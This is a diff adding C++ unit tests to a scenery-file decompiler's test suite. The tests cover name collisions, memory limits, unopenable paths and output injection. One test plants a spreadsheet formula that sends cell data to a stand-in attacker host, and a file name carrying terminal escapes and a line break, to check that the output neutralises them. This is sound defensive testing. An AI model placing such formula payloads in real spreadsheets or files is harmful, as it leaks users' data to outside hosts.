@@ -4,7 +4,12 @@
 // files against single runs, both tables, the report and the exit code.
 #include <gtest/gtest.h>
 #ifndef _WIN32
+#include <dirent.h>
+#include <fcntl.h>
+#include <malloc.h>
 #include <signal.h>
+#include <sys/resource.h>
+#include <sys/stat.h>
 #include <sys/wait.h>
 #include <unistd.h>
 #endif
@@ -18,6 +23,8 @@
 #include <thread>
 #include <vector>
 
+#include "app/run_morvane.h"
+#include "driver/console.h"
 #include "driver/platform.h"
 #include "kit/airport_kit.h"
 #include "kit/bgl_builder.h"
@@ -657,6 +664,304 @@ TEST(LibraryRun, InterruptedRunKeepsFinishedFilesOnly) {
     EXPECT_TRUE(std::regex_match(file, std::regex("m[0-9][0-9]\\.xml"))) << file;
     EXPECT_TRUE(content.ends_with("\r\n</FSData>\r\n")) << file;
   }
+}
+
+// Two inputs whose documents would share a name (here by case alone, as a
+// file system that folds case takes them): the first in byte order of the
+// paths is decompiled, the other is refused, whatever the number of jobs.
+// Both folder and files form. (Names that differ by case alone cannot be
+// made on Windows.)
+TEST(LibraryRun, OneOwnerPerDocumentName) {
+  std::string root = kit::ScratchDir("library-owner");
+  std::string lib = root + "/lib";
+  fs::create_directories(lib);
+  kit::WriteFile(lib + "/Field.bgl", FieldFile());
+  kit::WriteFile(lib + "/field.BGL", TwoFile());
+  kit::WriteFile(lib + "/two.bgl", TwoFile());
+  const std::string report =
+      "3 scenery files: 2 clean, 0 with problems, 1 not decompiled, 0 not of this kind\n"
+      "failed field.BGL: Error: its document name is taken by Field.bgl\n";
+  const std::string index =
+      "file,status,exit,document,Airport,Vor,Ndb,Marker,Waypoint,Boundary,Geopol,"
+      "ExclusionRectangle,SceneryObject,ModelData,problems,first_problem\r\n"
+      "Field.bgl,ok,0,Field.xml,1,1,0,0,0,0,0,0,0,2,0,\r\n"
+      "field.BGL,failed,1,,0,0,0,0,0,0,0,0,0,0,1,Error: its document name is taken by "
+      "Field.bgl\r\n"
+      "two.bgl,ok,0,two.xml,1,0,0,1,0,0,0,0,0,0,0,\r\n";
+  const std::vector<std::string> layout = {"Field.xml",         "Field_00.mdl",
+                                           "Field_01.mdl",      "morvane-airports.csv",
+                                           "morvane-index.csv", "two.xml"};
+  Tree runs[2];
+  const char* jobs[2] = {"1", "8"};
+  for (int k = 0; k < 2; ++k) {
+    fs::remove_all(root + "/out");
+    kit::KitRun r = kit::RunProgram({"-j", jobs[k], lib, root + "/out"});
+    EXPECT_EQ(r.exitCode, 2) << jobs[k];
+    EXPECT_EQ(r.out, kBanner + report) << jobs[k];
+    runs[k] = Snapshot(root + "/out");
+  }
+  EXPECT_EQ(runs[0], runs[1]);
+  EXPECT_EQ(Names(runs[0]), layout);
+  EXPECT_EQ(runs[0]["morvane-index.csv"], index);
+  EXPECT_NE(runs[0]["Field.xml"].find("<!-- " + lib + "/Field.bgl disassembled by Morvane"),
+            std::string::npos);
+
+  // Named on the command line, in any order: the same owner.
+  kit::KitRun files =
+      kit::RunProgram({"-j", "8", lib + "/two.bgl", lib + "/field.BGL", lib + "/Field.bgl"});
+  EXPECT_EQ(files.exitCode, 2);
+  EXPECT_EQ(files.out, kBanner +
+                           "3 scenery files: 2 clean, 0 with problems, 1 not decompiled, 0 not "
+                           "of this kind\n"
+                           "failed " +
+                           lib + "/field.BGL: Error: its document name is taken by " + lib +
+                           "/Field.bgl\n");
+  Tree beside = Snapshot(lib);
+  std::vector<std::string> besideNames = {"Field.bgl", "Field.xml", "Field_00.mdl", "Field_01.mdl",
+                                          "field.BGL", "two.bgl",   "two.xml"};
+  EXPECT_EQ(Names(beside), besideNames);
+  EXPECT_NE(beside["Field.xml"].find("<!-- " + lib + "/Field.bgl disassembled by Morvane"),
+            std::string::npos);
+}
+
+// The child of the test below, in a process of its own that ran no other
+// test (whose threads would have left heaps with room the limit does not
+// see): runs the library `lib` into `out` under a limit of its address
+// space and writes its standard output, a zero byte and its standard
+// error to `fd`; its exit code is the run's.
+[[noreturn]] void RunLibraryUnderLimit(const std::string& lib, const std::string& out, int fd) {
+  CConsole console = CConsole::InMemory();
+  const char* argv[] = {"Morvane", "-q", "-j", "1", lib.c_str(), out.c_str()};
+  // Every thread takes its memory from the one heap, which grows only
+  // within the limit, and large blocks are mapped on their own.
+  mallopt(M_ARENA_MAX, 1);
+  mallopt(M_MMAP_THRESHOLD, 128 << 10);
+  // The run's two threads (the worker and the signal watcher) find their
+  // stacks mapped already, by two threads that ended; the limit then
+  // leaves a few MB, room for the small files and not for the large one's
+  // names.
+  {
+    std::thread a([] {}), b([] {});
+    a.join();
+    b.join();
+  }
+  const rlim_t limit = kit::MappedBytes() + (6 << 20);
+  struct rlimit rl = {limit, limit};
+  if (setrlimit(RLIMIT_AS, &rl) != 0) _exit(99);
+  int code = RunMorvane(6, argv, console);
+  std::string lines = console.CapturedOut();
+  lines.push_back('\0');
+  lines += console.CapturedErr();
+  if (write(fd, lines.data(), lines.size()) < 0) _exit(98);
+  _exit(code);
+}
+
+// Out of memory in one file of a library run: that file's row says so,
+// the other files are written, nothing of the failed one is left, and the
+// run ends with exit code 2.
+TEST(LibraryRun, AFailedAllocationFailsItsFileOnly) {
+#if defined(__SANITIZE_ADDRESS__) || defined(__SANITIZE_THREAD__)
+  GTEST_SKIP() << "the sanitizers reserve the address space and end the process themselves";
+#endif
+  if (const char* child = std::getenv("MORVANE_LIMITED_LIBRARY")) {
+    std::string root = child;
+    RunLibraryUnderLimit(root + "/lib", root + "/out", 3);
+  }
+  std::string root = kit::ScratchDir("library-memory");
+  std::string lib = root + "/lib", out = root + "/out";
+  fs::create_directories(lib);
+  kit::WriteFile(lib + "/field.bgl", FieldFile());
+  kit::WriteFile(lib + "/names.bgl", kit::LargeNameListFile());
+  kit::WriteFile(lib + "/two.bgl", TwoFile());
+
+  int pipeEnds[2];
+  ASSERT_EQ(pipe(pipeEnds), 0);
+  pid_t child = fork();
+  ASSERT_GE(child, 0);
+  if (child == 0) {
+    // This test alone, again, in a fresh process; the pipe is its fd 3.
+    close(pipeEnds[0]);
+    if (dup2(pipeEnds[1], 3) < 0) _exit(97);
+    if (!freopen("/dev/null", "w", stdout) || !freopen("/dev/null", "w", stderr)) _exit(96);
+    setenv("MORVANE_LIMITED_LIBRARY", root.c_str(), 1);
+    execl("/proc/self/exe", "test_library",
+          "--gtest_filter=LibraryRun.AFailedAllocationFailsItsFileOnly",
+          static_cast<char*>(nullptr));
+    _exit(127);
+  }
+  close(pipeEnds[1]);
+  std::string lines;
+  char buf[4096];
+  for (ssize_t n; (n = read(pipeEnds[0], buf, sizeof buf)) > 0;) lines.append(buf, n);
+  close(pipeEnds[0]);
+  int status = 0;
+  ASSERT_EQ(waitpid(child, &status, 0), child);
+  ASSERT_TRUE(WIFEXITED(status)) << "the child ended by signal " << WTERMSIG(status);
+  EXPECT_EQ(WEXITSTATUS(status), 2);
+  EXPECT_EQ(lines,
+            std::string("3 scenery files: 2 clean, 0 with problems, 1 not decompiled, 0 not of "
+                        "this kind\n"
+                        "failed names.bgl: Error: insufficient memory for the output\n") +
+                '\0');
+  Tree written = Snapshot(out);
+  std::vector<std::string> layout = {"field.xml",         "field_00.mdl",
+                                     "field_01.mdl",      "morvane-airports.csv",
+                                     "morvane-index.csv", "two.xml"};
+  EXPECT_EQ(Names(written), layout);
+  EXPECT_EQ(written["morvane-index.csv"],
+            "file,status,exit,document,Airport,Vor,Ndb,Marker,Waypoint,Boundary,Geopol,"
+            "ExclusionRectangle,SceneryObject,ModelData,problems,first_problem\r\n"
+            "field.bgl,ok,0,field.xml,1,1,0,0,0,0,0,0,0,2,0,\r\n"
+            "names.bgl,failed,1,,0,0,0,0,0,0,0,0,0,0,1,Error: insufficient memory for the "
+            "output\r\n"
+            "two.bgl,ok,0,two.xml,1,0,0,1,0,0,0,0,0,0,0,\r\n");
+}
+
+// Makes `levels` folders named `component`, each in the one before, below
+// `top`, through the folders' descriptors, so that the depth may pass the
+// longest path the system opens.
+void MakeDeepFolders(const std::string& top, const std::string& component, int levels) {
+  int fd = open(top.c_str(), O_RDONLY | O_DIRECTORY);
+  ASSERT_GE(fd, 0);
+  for (int i = 0; i < levels; ++i) {
+    ASSERT_EQ(mkdirat(fd, component.c_str(), 0755), 0) << i;
+    int next = openat(fd, component.c_str(), O_RDONLY | O_DIRECTORY);
+    close(fd);
+    ASSERT_GE(next, 0) << i;
+    fd = next;
+  }
+  int file = openat(fd, "deep.bgl", O_WRONLY | O_CREAT, 0644);
+  EXPECT_GE(file, 0);
+  if (file >= 0) close(file);
+  close(fd);
+}
+
+// Removes what is below the folder `fd` names, through descriptors.
+void RemoveBelow(int fd) {
+  DIR* dir = fdopendir(fd);
+  if (!dir) return;
+  while (dirent* e = readdir(dir)) {
+    std::string name = e->d_name;
+    if (name == "." || name == "..") continue;
+    int sub = openat(dirfd(dir), name.c_str(), O_RDONLY | O_DIRECTORY | O_NOFOLLOW);
+    if (sub >= 0) {
+      RemoveBelow(sub);
+      unlinkat(dirfd(dir), name.c_str(), AT_REMOVEDIR);
+    } else {
+      unlinkat(dirfd(dir), name.c_str(), 0);
+    }
+  }
+  closedir(dir);
+}
+
+// A folder deeper than the longest path the system opens, and a link
+// that leads to itself, are failed rows with the system's reason, never
+// passed over in silence.
+TEST(LibraryRun, PathsTheSystemCannotOpenAreFailedRows) {
+  std::string root = kit::ScratchDir("library-deep");
+  std::string lib = root + "/lib";
+  fs::create_directories(lib);
+  kit::WriteFile(lib + "/field.bgl", FieldFile());
+  const std::string component(200, 'd');
+  const int levels = 25;
+  MakeDeepFolders(lib, component, levels);
+  fs::create_symlink("loop.bgl", lib + "/loop.bgl");
+  // The first folder whose path is longer than the system opens.
+  const long longest = pathconf(lib.c_str(), _PC_PATH_MAX);
+  ASSERT_GT(longest, 0);
+  std::string relative = component;
+  while ((lib + "/" + relative).size() + 1 <= static_cast<size_t>(longest)) {
+    relative += "/" + component;
+  }
+  ASSERT_LT(relative.size(), static_cast<size_t>(levels) * (component.size() + 1));
+
+  kit::KitRun r = kit::RunProgram({lib, root + "/out"});
+  EXPECT_EQ(r.exitCode, 2);
+  const std::string problem =
+      "Error: unable to read folder " + lib + "/" + relative + ": File name too long";
+  EXPECT_EQ(r.out, kBanner +
+                       "3 scenery files: 1 clean, 0 with problems, 2 not decompiled, 0 not of "
+                       "this kind\n"
+                       "failed " +
+                       relative + ": " + problem +
+                       "\n"
+                       "failed loop.bgl: Error: unable to open input file " +
+                       lib + "/loop.bgl: Too many levels of symbolic links\n");
+  EXPECT_EQ(kit::ReadFile(root + "/out/morvane-index.csv"),
+            "file,status,exit,document,Airport,Vor,Ndb,Marker,Waypoint,Boundary,Geopol,"
+            "ExclusionRectangle,SceneryObject,ModelData,problems,first_problem\r\n" +
+                relative + ",failed,1,,0,0,0,0,0,0,0,0,0,0,1," + problem +
+                "\r\n"
+                "field.bgl,ok,0,field.xml,1,1,0,0,0,0,0,0,0,2,0,\r\n"
+                "loop.bgl,failed,1,,0,0,0,0,0,0,0,0,0,0,1,Error: unable to open input file " +
+                lib + "/loop.bgl: Too many levels of symbolic links\r\n");
+  RemoveBelow(open(lib.c_str(), O_RDONLY | O_DIRECTORY));
+}
+
+// The table on standard output that cannot be written: the system's
+// reason, exit code 1, after the report.
+TEST(LibraryRun, AListThatCannotBeWrittenIsAnError) {
+  if (!fs::exists("/dev/full")) GTEST_SKIP() << "no /dev/full";
+  std::string root = kit::ScratchDir("library-full");
+  std::string lib = MakeLibrary(root);
+  std::string program = kit::ProgramPath();
+  std::string errors = root + "/errors.txt";
+  pid_t pid = fork();
+  ASSERT_GE(pid, 0);
+  if (pid == 0) {
+    if (!freopen("/dev/full", "w", stdout) || !freopen(errors.c_str(), "w", stderr)) _exit(126);
+    execl(program.c_str(), program.c_str(), "--list", lib.c_str(), static_cast<char*>(nullptr));
+    _exit(127);
+  }
+  int status = 0;
+  ASSERT_EQ(waitpid(pid, &status, 0), pid);
+  ASSERT_TRUE(WIFEXITED(status));
+  EXPECT_EQ(WEXITSTATUS(status), 1);
+  EXPECT_EQ(kit::ReadFile(errors),
+            kReport + "Error: unable to write output file -: No space left on device\n");
+}
+
+// Names as an attack: text cells that a spreadsheet would take for a
+// formula gain a leading "'" (numbers keep their signs), and a file name's
+// line break, escape and backslash cannot reach the report as they are.
+TEST(LibraryRun, NamesCannotForgeCellsOrLines) {
+  std::string root = kit::ScratchDir("library-names");
+  std::string lib = root + "/lib";
+  fs::create_directories(lib);
+  BglFile names;
+  names.Section(39,
+                {{0, 1,
+                  kit::NameListRecord({{"KAB1", "K7", "+country", "-state", "@city",
+                                        "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"}})}});
+  kit::AirportSpec a;
+  a.ident = "KAB1";
+  a.rawLat = kit::RawLat(-33.5);
+  a.rawLon = kit::RawLon(-70.25);
+  a.altitudeMm = -2000;
+  a.subrecords = kit::RunwayRecord({});
+  names.Section(3, {{0, 1, kit::AirportRecord(a)}});
+  kit::WriteFile(lib + "/names.bgl", names.Build());
+  const std::string forged = "=x\\y\x1b[2J\nforged";
+  kit::WriteFile(lib + "/" + forged + ".bgl", DamagedFile());
+
+  kit::KitRun r = kit::RunProgram({lib, root + "/out"});
+  EXPECT_EQ(r.exitCode, 2);
+  EXPECT_EQ(r.out, kBanner +
+                       "2 scenery files: 1 clean, 1 with problems, 0 not decompiled, 0 not of "
+                       "this kind\n"
+                       "partial =x\\\\y\\x1b[2J\\x0aforged.bgl: Error: unexpected ID for airport "
+                       "record\n");
+  EXPECT_EQ(kit::ReadFile(root + "/out/morvane-index.csv"),
+            "file,status,exit,document,Airport,Vor,Ndb,Marker,Waypoint,Boundary,Geopol,"
+            "ExclusionRectangle,SceneryObject,ModelData,problems,first_problem\r\n"
+            "\"'=x\\y\x1b[2J\nforged.bgl\",partial,2,\"'=x\\y\x1b[2J\nforged.xml\","
+            "0,0,0,0,0,0,0,0,0,0,1,Error: unexpected ID for airport record\r\n"
+            "names.bgl,ok,0,names.xml,1,0,0,0,0,0,0,0,0,0,0,\r\n");
+  EXPECT_EQ(kit::ReadFile(root + "/out/morvane-airports.csv"),
+            "ident,region,country,state,city,name,lat,lon,alt,runways,file\r\n"
+            "KAB1,K7,'+country,'-state,'@city,"
+            "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\","
+            "-33.500000,-70.250000,-2.00,1,names.bgl\r\n");
 }
 
 #endif
